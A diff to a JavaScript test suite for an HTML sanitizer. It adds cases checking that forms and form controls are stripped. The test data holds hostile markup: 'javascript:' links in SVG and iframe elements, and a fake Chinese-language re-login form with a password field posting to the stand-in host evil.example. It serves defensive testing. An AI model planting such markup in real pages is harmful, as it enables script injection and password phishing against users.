@@ -25,6 +25,8 @@ describe('sanitizeMarkup', () => {
     ['an SVG link with a javascript: address', '<svg><a xlink:href="javascript:window.hacked = 1"><text>t</text></a></svg>', 't'],
     ['an iframe', '<iframe src="javascript:window.hacked = 1"></iframe>x', 'x'],
     ['a style sheet', '<style>body{display:none}</style><p>文</p>', '文'],
+    ['a form with a password field', '<form action="https://evil.example/"><p>请重新登录</p><input type="password" name="p"><button>登录</button></form>', '请重新登录登录'],
+    ['form controls outside a form', '<label>密码<input type="password"></label><textarea>t</textarea><select><option>1</option></select>', '密码t1'],
   ])('%s never survives', (_case, input, text) => {
     const box = drawn(input);
     const html = box.innerHTML.toLowerCase();
@@ -33,6 +35,7 @@ describe('sanitizeMarkup', () => {
     expect(html).not.toContain('<iframe');
     expect(html).not.toContain('<style');
     expect(onAttributes(box)).toEqual([]);
+    expect(box.querySelector('form, input, button, textarea, select')).toBeNull();
     expect(box.textContent).toBe(text);
   });
 
